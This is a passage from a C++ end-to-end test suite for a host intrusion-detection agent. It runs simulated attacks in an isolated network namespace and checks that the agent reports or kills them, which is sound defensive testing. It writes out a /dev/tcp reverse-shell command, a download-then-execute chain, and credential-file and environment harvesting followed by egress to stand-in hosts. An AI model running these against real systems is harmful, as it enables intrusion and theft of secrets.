// Real attacks on this host, detected end to end: the built korvane runs from
// a program directory of its own, a stand-in reporting server sets its
// enforcement level, and real processes complete real chains. "External"
// hosts live in a network namespace of the test's own (203.0.113.0/24 over a
// veth pair); a local dnsmasq pair resolves the service names to it and logs
// its replies where the agent reads them. Everything the test creates (the
// namespace, the veth pair, the test home, processes) is removed at the end.
//
// Needs root (namespaces, audit rules, killing); skips itself otherwise.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <netinet/in.h>
#include <poll.h>
#include <sys/inotify.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <chrono>
#include <cstdint>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <map>
#include <memory>
#include <optional>
#include <random>
#include <set>
#include <sstream>
#include <string>
#include <string_view>
#include <thread>
#include <vector>

#include "platform/child_process.h"
#include "testing/temp_dir.h"
#include "tests/e2e/peers.h"

namespace bastrel::e2e {
namespace {

namespace fs = std::filesystem;
using Json = nlohmann::ordered_json;
using ::testing::HasSubstr;

constexpr const char* kKey = "attack-sim-key";
const std::string kDownloadIp = "203.0.113.5";
const std::string kWebhookIp = "203.0.113.6";
const std::string kGithubApiIp = "203.0.113.7";
const std::string kPypiIp = "203.0.113.8";
// The system interpreter, not whatever shim PATH finds first.
constexpr const char* kPython = "/usr/bin/python3";
constexpr const char* kDnsLog = "/var/log/dnsmasq.log";  // where the agent reads replies

std::string tag() { return std::to_string(::getpid()); }

// Runs a command to its end, output captured, within 30 s.
platform::ChildResult run(const std::vector<std::string>& argv) {
  return platform::run_child(argv, {.timeout = std::chrono::seconds(30)});
}

// A zombie has ended too.
bool alive(int pid) { return !testing::process_ended(pid); }

// Why audited reads cannot be seen here, or nothing when they can: the
// kernel must audit and a daemon must write the log.
std::optional<std::string> audit_unusable() {
  const platform::ChildResult status = run({"auditctl", "-s"});
  if (!status.succeeded()) {
    return "the kernel's audit interface does not answer: " + status.err + status.error;
  }
  const std::string& out = status.out;
  if (out.find("enabled 0") != std::string::npos) return "kernel auditing is disabled";
  if (out.find("\npid 0\n") != std::string::npos) return "no audit daemon is running";
  return std::nullopt;
}

// Where the test keeps its own files and programs: outside every drop
// directory and on a path without blanks, wherever the checkout lives. A
// checkout under /tmp would otherwise make the test's own programs and files
// look like steps of the very chains it checks (a path with a blank is even
// cut into a shorter drop-directory path). /var/lib, not /run, which may be
// mounted without the right to run programs.
fs::path test_home() {
  const fs::path base =
      fs::is_directory("/var/lib") ? fs::path("/var/lib") : binary_dir() / "tests" / "e2e";
  return base / ("bst-attack-" + tag());
}

// The attacker program, copied into test_home() by AttackBin.
fs::path fixture_script() { return test_home() / "bin" / "attacker.py"; }

// `word` as one word of a shell command, inside double quotes: the checkout
// may live on a path with blanks.
std::string shell_word(std::string_view word) {
  std::string out = "\"";
  for (const char c : word) {
    if (c == '"' || c == '\\' || c == '$' || c == '`') out += '\\';
    out += c;
  }
  return out + "\"";
}

// The "external" network: a namespace holding the four service addresses,
// reached from the host through a veth pair, with the attacker's server in it.
class ExternalNetwork {
 public:
  explicit ExternalNetwork(const fs::path& work) : work_(work) {
    ns_ = "bst-e2e-" + tag();
    host_if_ = "bsth" + tag();
    ns_if_ = "bstn" + tag();
    std::vector<std::vector<std::string>> steps = {
        {"ip", "netns", "add", ns_},
        {"ip", "link", "add", host_if_, "type", "veth", "peer", "name", ns_if_},
        {"ip", "link", "set", ns_if_, "netns", ns_},
        {"ip", "addr", "add", "203.0.113.1/24", "dev", host_if_},
        {"ip", "link", "set", host_if_, "up"},
        {"ip", "netns", "exec", ns_, "ip", "link", "set", "lo", "up"},
        {"ip", "netns", "exec", ns_, "ip", "link", "set", ns_if_, "up"},
    };
    for (const auto& ip : {kDownloadIp, kWebhookIp, kGithubApiIp, kPypiIp}) {
      steps.push_back({"ip", "netns", "exec", ns_, "ip", "addr", "add", ip + "/24", "dev", ns_if_});
    }
    for (const auto& step : steps) {
      if (!run(step).succeeded())
        throw std::runtime_error("network set-up failed: " + step[1] + " " + step[2]);
    }
    server_.emplace(
        std::vector<std::string>{"ip", "netns", "exec", ns_, kPython, fixture_script().string(),
                                 "serve", "/bin/sleep", "80", "443"},
        work_ / "serve.out", work_ / "serve.err");
    if (!wait_until(
            [&] { return read_file(work_ / "serve.out").find("serving") != std::string::npos; })) {
      throw std::runtime_error("attacker server did not start: " + read_file(work_ / "serve.err"));
    }
  }
  ~ExternalNetwork() {
    server_.reset();
    run({"ip", "link", "del", host_if_});
    run({"ip", "netns", "del", ns_});
  }

 private:
  fs::path work_;
  std::string ns_, host_if_, ns_if_;
  std::optional<ProgramChild> server_;
};

// A forwarding dnsmasq that logs its replies to the agent's DNS log, and an
// upstream one that knows the service names.
class Resolver {
 public:
  explicit Resolver(const fs::path& work) : work_(work) {
    created_log_ = !fs::exists(kDnsLog);
    // Opened for appending only: lines of any other resolver stay untouched.
    { std::ofstream touch(kDnsLog, std::ios::app); }
    auto hosts = work_ / "hosts";
    std::ofstream(hosts) << kWebhookIp << " webhook.site\n"
                         << kGithubApiIp << " api.github.com\n"
                         << kPypiIp << " pypi.org\n";
    int upstream = free_port(SOCK_DGRAM);
    port_ = free_port(SOCK_DGRAM);
    auto start = [&](int port, std::vector<std::string> extra, const char* name) {
      std::vector<std::string> argv = {"dnsmasq",
                                       "--keep-in-foreground",
                                       "--conf-file=/dev/null",
                                       "--no-resolv",
                                       "--no-hosts",
                                       "--bind-interfaces",
                                       "--listen-address=127.0.0.1",
                                       "--pid-file=",
                                       "--user=root",
                                       "--port=" + std::to_string(port)};
      argv.insert(argv.end(), extra.begin(), extra.end());
      return std::make_unique<ProgramChild>(argv, work_ / (std::string(name) + ".out"),
                                            work_ / (std::string(name) + ".err"));
    };
    upstream_ = start(upstream, {"--addn-hosts=" + hosts.string(), "--local-ttl=300"}, "dns-up");
    forwarder_ = start(port_,
                       {"--server=127.0.0.1#" + std::to_string(upstream), "--log-queries",
                        std::string("--log-facility=") + kDnsLog},
                       "dns-fwd");
  }
  ~Resolver() {
    forwarder_.reset();
    upstream_.reset();
    if (created_log_) fs::remove(kDnsLog);
  }
  int port() const { return port_; }

 private:
  fs::path work_;
  bool created_log_ = false;
  int port_ = 0;
  std::unique_ptr<ProgramChild> upstream_, forwarder_;
};

// korvane copied into a program directory of its own and started there
// against the stand-in server, which answers the arm-state poll with `level`.
class Agent {
 public:
  Agent(ReportingServer& server, const std::string& level) {
    fs::copy_file(binary_dir() / "agent" / "korvane", dir_.path() / "korvane");
    server.set_route("/api/arm-state", {200, R"({"level": ")" + level + "\"}"});
    dir_.write("config.json",
               R"({"server_url": ")" + server.url() + R"(", "api_key": ")" + kKey + "\"}");
    child_.emplace(std::vector<std::string>{(dir_.path() / "korvane").string()},
                   dir_.path() / "korvane.out", dir_.path() / "korvane.err",
                   std::vector<std::string>{"SSL_CERT_FILE=" + server.cert_file().string()});
  }
  ~Agent() { child_.reset(); }

  // Waits until the detector has taken its first snapshot and started its
  // sources (the DNS tailer's thread is the last to start).
  bool wait_ready() {
    if (!wait_until(
            [&] {
              return output().find("Chain detector running (21 chains)") != std::string::npos;
            },
            std::chrono::seconds(60))) {
      return false;
    }
    return wait_until(
        [&] {
          std::error_code ec;
          for (const auto& t :
               fs::directory_iterator("/proc/" + std::to_string(child_->pid()) + "/task", ec)) {
            if (read_file(t.path() / "comm") == "dns-log-tailer\n") return true;
          }
          return false;
        },
        std::chrono::seconds(60));
  }

  std::string output() const {
    return read_file(dir_.path() / "korvane.out") + read_file(dir_.path() / "korvane.err");
  }
  std::vector<Json> events(const std::string& type) const {
    std::vector<Json> out;
    for (const auto& line : read_lines(dir_.path() / "events.log")) {
      auto j = Json::parse(line, nullptr, false);
      if (!j.is_discarded() && j["event_type"] == type) out.push_back(std::move(j));
    }
    return out;
  }
  // The chain_match events of `chain_id` (of `root_pid` when given).
  std::vector<Json> matches(const std::string& chain_id, std::optional<int> root_pid = {}) const {
    std::vector<Json> out;
    for (auto& e : events("chain_match")) {
      if (e["data"]["chain_id"] == chain_id && (!root_pid || e["data"]["root_pid"] == *root_pid)) {
        out.push_back(std::move(e));
      }
    }
    return out;
  }
  bool wait_match(const std::string& chain_id, std::optional<int> root_pid = {},
                  std::chrono::milliseconds timeout = std::chrono::seconds(30)) {
    return wait_until([&] { return !matches(chain_id, root_pid).empty(); }, timeout);
  }
  // Pids reported as killed.
  std::set<int> killed() const {
    std::set<int> out;
    for (const auto& e : events("quarantine_action")) {
      if (e["data"]["action"] == "process_killed") out.insert(e["data"]["pid"].get<int>());
    }
    return out;
  }
  bool logged(const std::string& text) const { return output().find(text) != std::string::npos; }
  // The rest of the first output line that holds `text`, from `text` on.
  std::optional<std::string> line_from(const std::string& text) const {
    const std::string out = output();
    const auto at = out.find(text);
    if (at == std::string::npos) return std::nullopt;
    return out.substr(at, out.find('\n', at) - at);
  }

 private:
  testing::TempDir dir_;
  std::optional<ProgramChild> child_;
};

// The programs the attacks run under telling names, kept outside every drop
// directory (the build tree), and the test's scratch space.
class AttackBin {
 public:
  AttackBin() : dir_(test_home() / "bin") {
    fs::remove_all(dir_);
    fs::create_directories(dir_);
    fs::copy_file(source_dir() / "tests" / "e2e" / "fixtures" / "attacker.py", fixture_script());
    for (const char* name : {"nginx", "npm", "mdworker_sh"})
      fs::copy_file("/bin/bash", dir_ / name);
    auto python = fs::canonical("/usr/bin/python3");
    for (const char* name : {"gunicorn", "pip"}) fs::create_symlink(python, dir_ / name);
  }
  ~AttackBin() { fs::remove_all(dir_); }
  std::string path(const std::string& name) const { return (dir_ / name).string(); }
  const fs::path& dir() const { return dir_; }

 private:
  fs::path dir_;
};

// A process family started by the test; killed with its group at the end.
struct Attack {
  Attack(const std::vector<std::string>& argv, const fs::path& dir, const std::string& name)
      : out(dir / (name + ".out")), child(argv, out, dir / (name + ".err")) {}
  // The pids the attacker program printed after `word`.
  std::vector<int> pids(const std::string& word) {
    std::vector<int> out_pids;
    wait_until([&] { return read_file(out).find(word + " ") != std::string::npos; });
    std::istringstream in(read_file(out));
    std::string line;
    while (std::getline(in, line)) {
      std::istringstream words(line);
      std::string w;
      words >> w;
      if (w != word) continue;
      std::string v;
      while (words >> v) {
        if (!v.empty() &&
            std::all_of(v.begin(), v.end(), [](char c) { return c >= '0' && c <= '9'; })) {
          out_pids.push_back(std::stoi(v));
        }
      }
    }
    return out_pids;
  }
  fs::path out;
  ProgramChild child;
};

// Records the writes into the watched drop directories, as the agent's
// watcher sees them.
class DropDirWrites {
 public:
  DropDirWrites() {
    fd_ = ::inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
    for (const char* dir : {"/tmp", "/var/tmp", "/dev/shm", "/run/shm"}) {
      int wd = ::inotify_add_watch(fd_, dir, IN_CREATE | IN_MODIFY | IN_CLOSE_WRITE | IN_MOVED_TO);
      if (wd >= 0) dirs_[wd] = dir;
    }
  }
  ~DropDirWrites() { ::close(fd_); }
  // The paths written since the last call.
  std::set<std::string> drain() {
    std::set<std::string> out;
    alignas(inotify_event) char buf[65536];
    for (;;) {
      ssize_t n = ::read(fd_, buf, sizeof buf);
      if (n <= 0) break;
      for (char* p = buf; p < buf + n;) {
        auto* ev = reinterpret_cast<inotify_event*>(p);
        if (ev->len > 0) out.insert(dirs_[ev->wd] + "/" + ev->name);
        p += sizeof(inotify_event) + ev->len;
      }
    }
    return out;
  }

 private:
  int fd_ = -1;
  std::map<int, std::string> dirs_;
};

// A home with AWS credentials and an empty .ssh, removed at the end. Made
// before the agent starts, so that its audit rules and file watches cover it.
struct CredentialHome {
  CredentialHome() {
    fs::create_directories(path / ".aws");
    fs::create_directories(path / ".ssh");
    std::ofstream(credentials) << "[default]\naws_access_key_id = AKIAEXAMPLE\n";
  }
  ~CredentialHome() { fs::remove_all(path); }
  CredentialHome(const CredentialHome&) = delete;
  CredentialHome& operator=(const CredentialHome&) = delete;

  const fs::path path = "/home/bst-e2e-" + tag();
  const fs::path credentials = path / ".aws" / "credentials";
};

struct RemoveOnExit {
  fs::path path;
  ~RemoveOnExit() {
    std::error_code ec;
    fs::remove(path, ec);
  }
};

// The children of `pid` (first level), from /proc.
std::vector<int> children_of(int pid) {
  std::vector<int> out;
  std::istringstream in(
      read_file("/proc/" + std::to_string(pid) + "/task/" + std::to_string(pid) + "/children"));
  int c;
  while (in >> c) out.push_back(c);
  return out;
}

// The first child of `pid` named `name`, waited for.
int child_named(int pid, const std::string& name) {
  int found = 0;
  wait_until([&] {
    for (int c : children_of(pid)) {
      if (read_file("/proc/" + std::to_string(c) + "/comm") == name + "\n") {
        found = c;
        return true;
      }
    }
    return false;
  });
  return found;
}

class AttackSimulationTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    if (::geteuid() != 0) return;
    // The test's own files stay out of the drop directories: a write there
    // would be taken for a step of the download chains.
    scratch_ = test_home() / "tmp";
    fs::create_directories(scratch_);
    ::setenv("TMPDIR", scratch_.c_str(), 1);
    work_ = new testing::TempDir();
    bin_ = new AttackBin();
    server_ = new ReportingServer();
  }
  static void TearDownTestSuite() {
    delete server_;
    delete bin_;
    delete work_;
    if (!scratch_.empty()) fs::remove_all(test_home());
    server_ = nullptr;
    bin_ = nullptr;
    work_ = nullptr;
  }
  void SetUp() override {
    if (::geteuid() != 0) GTEST_SKIP() << "attack simulations need root";
  }

  // nginx (a copy of bash) starts a shell; returns the family and the shell's
  // pid, as the agent reported it: at a raised level the shell may be killed
  // before the test could see it in the process table.
  std::pair<std::unique_ptr<Attack>, int> web_shell(Agent& agent, const std::string& name) {
    auto attack = std::make_unique<Attack>(
        std::vector<std::string>{bin_->path("nginx"), "-c", "sh -c 'sleep 300; true'; sleep 300"},
        work_->path(), name);
    const int nginx = attack->child.pid();
    int shell = 0;
    wait_until(
        [&] {
          for (const auto& m : agent.matches("web_server_spawns_shell")) {
            if (m["data"]["matched_events"][0]["ppid"] == nginx) {
              shell = m["data"]["root_pid"].get<int>();
              return true;
            }
          }
          return false;
        },
        std::chrono::seconds(30));
    return {std::move(attack), shell};
  }

  static testing::TempDir* work_;
  static AttackBin* bin_;
  static ReportingServer* server_;
  static fs::path scratch_;
};

fs::path AttackSimulationTest::scratch_;

testing::TempDir* AttackSimulationTest::work_ = nullptr;
AttackBin* AttackSimulationTest::bin_ = nullptr;
ReportingServer* AttackSimulationTest::server_ = nullptr;

// Monitor and annihilation: the web server's shell is reported; only the
// annihilation level (the chain is of that class) kills it.
TEST_F(AttackSimulationTest, WebServerShellAtMonitorAndAnnihilation) {
  for (const std::string level : {"monitor", "annihilation"}) {
    SCOPED_TRACE(level);
    AuditRulesGuard audit_guard;
    Agent agent(*server_, level);
    ASSERT_TRUE(agent.wait_ready()) << agent.output();
    auto web = web_shell(agent, "web-" + level);
    const std::unique_ptr<Attack>& attack = web.first;
    const int shell = web.second;
    ASSERT_GT(shell, 0);
    ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
    auto match = agent.matches("web_server_spawns_shell", shell).front();
    EXPECT_EQ(match["severity"], "critical");
    EXPECT_EQ(match["data"]["matched_events"][0]["extra"]["parent_name"], "nginx");
    EXPECT_TRUE(wait_until([&] {
      return agent.logged(
          "[WARNING] CHAIN MATCH: web_server_spawns_shell (sev=critical, root_pid=" +
          std::to_string(shell) + ")");
    }));
    if (level == "monitor") {
      EXPECT_FALSE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(2)));
      EXPECT_THAT(agent.killed(), ::testing::IsEmpty());
      EXPECT_FALSE(agent.logged("ENFORCE"));
    } else {
      EXPECT_TRUE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(5)));
      EXPECT_TRUE(wait_until([&] { return agent.killed().contains(shell); }));
      EXPECT_TRUE(wait_until([&] {
        return agent.logged("[WARNING] ENFORCE: killed root_pid=" + std::to_string(shell) +
                            " (sh) chain=web_server_spawns_shell");
      }));
      EXPECT_TRUE(alive(attack->child.pid())) << "only the root process is signalled";
    }
  }
}

// Level "all": every attack below is run against one agent; each is killed or
// spared as its chain and its defensive context say, and nothing else is
// killed.
TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
  const CredentialHome credential_home;
  const fs::path& home = credential_home.path;

  ExternalNetwork network(work_->path());
  Resolver resolver(work_->path());
  auto* resolver_ = &resolver;
  std::optional<Agent> agent_holder;
  AuditRulesGuard audit_guard;
  agent_holder.emplace(*server_, "all");
  Agent& agent = *agent_holder;
  ASSERT_TRUE(agent.wait_ready()) << agent.output();
  std::set<int> may_be_killed;
  int reverse_outer = -1;
  const std::string script = fixture_script().string();
  const fs::path& work = work_->path();

  // web_server_spawns_shell: the shell is killed, nginx is not.
  {
    auto web = web_shell(agent, "web-all");
    const std::unique_ptr<Attack>& attack = web.first;
    const int shell = web.second;
    ASSERT_GT(shell, 0);
    may_be_killed.insert(shell);
    ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(shell); })) << agent.output();
    // The event is written once the signal is sent; the shell ends a moment
    // later.
    EXPECT_TRUE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(5)));
    EXPECT_TRUE(alive(attack->child.pid()));
    auto q = agent.events("quarantine_action").back();
    EXPECT_EQ(q["severity"], "critical");
    EXPECT_EQ(q["data"]["process"], "sh");
    EXPECT_EQ(q["data"]["chain_id"], "web_server_spawns_shell");
    EXPECT_EQ(q["data"]["physics_violation"], "capability_acquisition");
  }

  // reverse_shell_connection: an interactive bash on a loopback listener.
  {
    testing::LoopbackSocket listener;
    const std::string port = std::to_string(listener.port());
    Attack attack({"bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1; true"}, work,
                  "reverse");
    may_be_killed.insert(attack.child.pid());
    reverse_outer = attack.child.pid();
    ASSERT_TRUE(agent.wait_match("reverse_shell_connection")) << agent.output();
    // The outer shell's command line and the interactive shell (with the
    // subshells its start-up files fork) all carry reverse-shell arguments.
    for (const auto& m : agent.matches("reverse_shell_connection")) {
      int root = m["data"]["root_pid"];
      const auto& lineage = m["data"]["matched_events"][0]["lineage"];
      EXPECT_TRUE(root == attack.child.pid() ||
                  std::find(lineage.begin(), lineage.end(), attack.child.pid()) != lineage.end())
          << m.dump();
      may_be_killed.insert(root);
      EXPECT_TRUE(wait_until([&] { return agent.killed().contains(root); })) << agent.output();
      EXPECT_TRUE(wait_until([&] { return !alive(root); }, std::chrono::seconds(5)));
    }
  }

  // A protected name: a reverse-shell command line run by "mdworker_sh".
  {
    BlackHole sink;  // a loopback port that accepts
    const std::string port = std::to_string(sink.port());
    Attack attack({bin_->path("mdworker_sh"), "-c",
                   "exec 3<>/dev/tcp/127.0.0.1/" + port + "; sleep 300; true"},
                  work, "protected");
    const int pid = attack.child.pid();
    ASSERT_TRUE(agent.wait_match("reverse_shell_connection", pid)) << agent.output();
    EXPECT_TRUE(wait_until([&] {
      return agent.logged("[WARNING] ENFORCE skip (protected): mdworker_sh pid=" +
                          std::to_string(pid));
    }));
    EXPECT_TRUE(alive(pid));
  }

  // worker_respawn_storm: gunicorn forks ten workers; the first is the root.
  {
    Attack attack({bin_->path("gunicorn"), script, "storm", "10"}, work, "storm");
    auto workers = attack.pids("workers");
    ASSERT_EQ(workers.size(), 10u);
    // Spawns by other forking servers (the nginx above) may count towards an
    // earlier storm; the one rooted at a worker is this one.
    const std::set<int> worker_set(workers.begin(), workers.end());
    Json m;
    ASSERT_TRUE(wait_until([&] {
      for (auto& e : agent.matches("worker_respawn_storm")) {
        if (worker_set.contains(e["data"]["root_pid"].get<int>())) m = e;
      }
      return !m.is_null();
    })) << agent.output();
    const int root = m["data"]["root_pid"];
    EXPECT_EQ(root, workers.front());
    EXPECT_EQ(m["severity"], "high");
    may_be_killed.insert(root);
    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(root); })) << agent.output();
    EXPECT_TRUE(wait_until([&] { return !alive(root); }, std::chrono::seconds(5)));
    int alive_workers = 0;
    for (int w : workers) alive_workers += alive(w) ? 1 : 0;
    EXPECT_EQ(alive_workers, 9);
  }

  // download_then_execute and download_write_delay_execute: a download from
  // the "external" host, written into /tmp and run by the downloader's family.
  {
    const std::string out = "/var/tmp/bst-e2e-payload-" + tag();
    RemoveOnExit remove_out{out};
    DropDirWrites drop_writes;
    Attack attack({kPython, script, "fetch", kDownloadIp, "80", out, "6"}, work, "fetch");
    auto pids = attack.pids("fetcher");
    ASSERT_EQ(pids.size(), 2u);
    const int fetcher = pids[0];
    may_be_killed.insert(fetcher);
    ASSERT_TRUE(agent.wait_match("download_then_execute", fetcher)) << agent.output();
    // The three-step chain takes the first drop-directory write after the
    // connection, whoever made it. On a host where other programs write
    // there meanwhile (compilers in /tmp), that write is not the payload's
    // and the chain rightly stays incomplete.
    std::set<std::string> writes = drop_writes.drain();
    writes.erase(out);
    if (writes.empty()) {
      ASSERT_TRUE(agent.wait_match("download_write_delay_execute", fetcher)) << agent.output();
      auto m = agent.matches("download_write_delay_execute", fetcher).front();
      ASSERT_EQ(m["data"]["matched_events"].size(), 3u);
      EXPECT_EQ(m["data"]["matched_events"][0]["remote_ip"], kDownloadIp);
      EXPECT_EQ(m["data"]["matched_events"][1]["file_path"], out);
      EXPECT_EQ(m["data"]["matched_events"][2]["file_path"], out);
    } else {
      std::cout << "download_write_delay_execute not checked: other programs wrote "
                << writes.size() << " files into drop directories meanwhile, e.g. "
                << *writes.begin() << "\n";
    }
    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(fetcher); })) << agent.output();
    EXPECT_TRUE(alive(pids[1])) << "the payload is not the root";
  }

  // HARD_SUPPRESS: the same download run by a program named pip is not reported.
  {
    const std::string out = "/var/tmp/bst-e2e-pip-payload-" + tag();
    RemoveOnExit remove_out{out};
    Attack attack({bin_->path("pip"), script, "fetch", kDownloadIp, "80", out, "6"}, work, "pip");
    auto pids = attack.pids("fetcher");
    ASSERT_EQ(pids.size(), 2u);
    // The payload's process shows up in the next polls; give the detector
    // two full polls after it started before looking.
    EXPECT_FALSE(wait_until(
        [&] {
          for (const auto& e : agent.events("chain_match")) {
            if (e["data"]["root_pid"] == pids[0]) return true;
          }
          return false;
        },
        std::chrono::seconds(6)));
    EXPECT_TRUE(alive(pids[0]));
  }

  // credential_read_c2_egress: a write into the watched .ssh, then a read of
  // the AWS credentials (audited, or seen by the file events), then a
  // connection to an address the resolver gave for webhook.site. The write
  // is this test's, the agent's parent, when file events name writers, and
  // else has no known writer (root pid 0): either way never killed.
  const bool file_events = agent.line_from("File event source: fanotify").has_value();
  const int writer = file_events ? static_cast<int>(::getpid()) : 0;
  std::optional<std::string> why_not = audit_unusable();
  if (file_events) why_not.reset();
  if (why_not) {
    std::cout << "credential_read_c2_egress not checked: " << *why_not << "\n";
  } else {
    std::ofstream(home / ".ssh" / "known_hosts") << "example\n";
    Attack attack({kPython, script, "talk", std::to_string(resolver_->port()), "webhook.site",
                   "443", "--read", (home / ".aws" / "credentials").string()},
                  work, "c2");
    auto pids = attack.pids("talker");
    ASSERT_EQ(pids.size(), 1u);
    const int talker = pids[0];
    may_be_killed.insert(talker);
    ASSERT_TRUE(agent.wait_match("credential_read_c2_egress", talker)) << agent.output();
    auto m = agent.matches("credential_read_c2_egress", talker).front();
    EXPECT_EQ(m["data"]["matched_events"][0]["extra"]["access"], "read");
    EXPECT_EQ(m["data"]["matched_events"][0]["file_path"],
              (home / ".aws" / "credentials").string());
    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "webhook.site");
    EXPECT_EQ(m["data"]["matched_events"][1]["remote_ip"], kWebhookIp);
    EXPECT_TRUE(wait_until([&] { return agent.killed().contains(talker); })) << agent.output();
    // The match rooted at the .ssh write is reported, never enforced.
    EXPECT_TRUE(agent.wait_match("credential_read_c2_egress", writer)) << agent.output();
    EXPECT_TRUE(wait_until([&] {
      return agent.logged("[WARNING] ENFORCE skip (self/init): pid=" + std::to_string(writer));
    }));
  }

  // install_hook_github_api_egress: npm's lifecycle shell talks to the
  // GitHub API host. The API host is a known-good destination, so the match
  // is reported but not enforce-safe: nothing is killed.
  {
    Attack attack({bin_->path("npm"), "-c",
                   "sh -c '" + std::string(kPython) + " " + shell_word(script) + " talk " +
                       std::to_string(resolver_->port()) + " api.github.com 443; true'; true"},
                  work, "npm");
    int shell = child_named(attack.child.pid(), "sh");
    ASSERT_GT(shell, 0);
    ASSERT_TRUE(agent.wait_match("install_hook_github_api_egress", shell)) << agent.output();
    auto m = agent.matches("install_hook_github_api_egress", shell).front();
    EXPECT_EQ(m["severity"], "critical");
    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "api.github.com");
    // A kill would follow the report at once, on the same thread.
    ASSERT_TRUE(wait_until([&] {
      return agent.logged("CHAIN MATCH: install_hook_github_api_egress (sev=critical, root_pid=" +
                          std::to_string(shell) + ")");
    }));
    EXPECT_FALSE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(2)));
    EXPECT_FALSE(agent.killed().contains(shell));
  }

  // pypi.org: an environment harvest, then a connection to an address given
  // for pypi.org: reported, not enforce-safe, never killed.
  {
    Attack attack({kPython, script, "talk", std::to_string(resolver_->port()), "pypi.org", "443",
                   "--harvest", "/proc/self/environ"},
                  work, "pypi");
    auto pids = attack.pids("talker");
    ASSERT_EQ(pids.size(), 1u);
    ASSERT_TRUE(agent.wait_match("procfs_environ_harvest_egress", pids[0])) << agent.output();
    auto m = agent.matches("procfs_environ_harvest_egress", pids[0]).front();
    EXPECT_EQ(m["data"]["matched_events"][1]["dns_host"], "pypi.org");
    ASSERT_TRUE(wait_until([&] {
      return agent.logged("CHAIN MATCH: procfs_environ_harvest_egress (sev=critical, root_pid=" +
                          std::to_string(pids[0]) + ")");
    }));
    EXPECT_FALSE(wait_until([&] { return !alive(pids[0]); }, std::chrono::seconds(2)));
    EXPECT_FALSE(agent.killed().contains(pids[0]));
  }

  // Nothing was killed beyond the roots above. The reverse shell's family is
  // matched shell by shell, some after the test looked: every root in it counts.
  for (const auto& m : agent.matches("reverse_shell_connection")) {
    const auto& lineage = m["data"]["matched_events"][0]["lineage"];
    if (std::find(lineage.begin(), lineage.end(), reverse_outer) != lineage.end()) {
      may_be_killed.insert(m["data"]["root_pid"].get<int>());
    }
  }
  for (int pid : agent.killed()) {
    std::string why;
    for (const auto& e : agent.events("chain_match")) {
      if (e["data"]["root_pid"] == pid) why += e.dump() + "\n";
    }
    EXPECT_TRUE(may_be_killed.contains(pid)) << pid << "\n" << why << agent.output();
  }
  EXPECT_FALSE(agent.logged("ENFORCE error"));
}

// ---- Attacks shorter than a poll interval -----------------------------------

// What the agent's live kernel source delivers, from its start-up line:
// "Kernel event source: ebpf (exec, connect)"; when only the poll runs,
// "Kernel event source: none (why); poll only" or "... off (poll only)".
struct LiveCoverage {
  explicit LiveCoverage(std::string start_line) : line(std::move(start_line)) {
    constexpr std::string_view kPrefix = "Kernel event source: ";
    std::string_view rest(line);
    if (!rest.starts_with(kPrefix)) return;
    rest.remove_prefix(kPrefix.size());
    const std::string_view kind = rest.substr(0, rest.find(' '));
    if (kind.empty() || kind == "none" || kind == "off") return;
    running = true;
    const auto open = rest.find('(');
    const auto close = rest.find(')', open);
    if (open == std::string_view::npos || close == std::string_view::npos) return;
    std::istringstream list{std::string(rest.substr(open + 1, close - open - 1))};
    for (std::string word; std::getline(list, word, ',');) {
      word.erase(0, word.find_first_not_of(' '));
      covered.insert(word);
    }
  }
  std::string line;
  bool running = false;
  std::set<std::string> covered;  // record kinds: exec, connect, fork, exit
};

double wall_seconds() {
  return std::chrono::duration<double>(std::chrono::system_clock::now().time_since_epoch()).count();
}

std::chrono::milliseconds since(std::chrono::steady_clock::time_point start) {
  return std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() -
                                                               start);
}

// A chain_match event in a few lines: the chain, its root and its events.
std::string describe_match(Json m) {
  std::ostringstream out;
  Json& data = m["data"];
  out << "  " << m["timestamp"].dump() << " " << data["chain_id"].get<std::string>()
      << " root_pid=" << data["root_pid"] << "\n";
  for (Json& e : data["matched_events"]) {
    out << "    " << e["event_type"] << " t=" << e["timestamp"] << " pid=" << e["pid"]
        << " ppid=" << e["ppid"] << " name=" << e["process_name"] << " file=" << e["file_path"]
        << " remote=" << e["remote_ip"] << " dns=" << e["dns_host"] << "\n";
  }
  return out.str();
}

// One short-lived attack as the test ran it, and its chain as reported.
struct QuickRun {
  std::string chain_id;
  int round = 0;
  std::chrono::milliseconds phase{0};  // slept before it, to land anywhere in a poll interval
  double started = 0;                  // wall clock at its start, seconds since the epoch
  std::chrono::steady_clock::time_point start;
  std::chrono::milliseconds ran{0};   // from its start to its exit, as the test saw it
  std::optional<Json> match;          // the chain_match event
  std::chrono::milliseconds seen{0};  // from its start to the match found in events.log
  std::set<int> pids;                 // the attack's processes, as far as the test knows them

  std::string label() const { return "round " + std::to_string(round) + " " + chain_id; }
  // From the attack's start to the agent completing the chain, by the agent's
  // clock: a chain completes at the time of its last event.
  std::optional<double> completed_after_ms() const {
    if (!match) return std::nullopt;
    const Json& events = match->at("data").at("matched_events");
    if (events.empty()) return std::nullopt;
    return (events.back().at("timestamp").get<double>() - started) * 1000.0;
  }
};

// Runs attacks that are over in a fraction of the agent's 2-second poll
// interval, each to its end, and waits for its chain in the agent's
// events.log. A miss is recorded as a failure with what the agent saw.
class QuickAttacks {
 public:
  static constexpr std::chrono::seconds kEndWait{10};    // for an attack to end by itself
  static constexpr std::chrono::seconds kMatchWait{10};  // five poll intervals

  QuickAttacks(Agent& agent, const AttackBin& bin, const fs::path& work, int dns_port,
               fs::path credentials, fs::path home)
      : agent_(agent),
        bin_(bin),
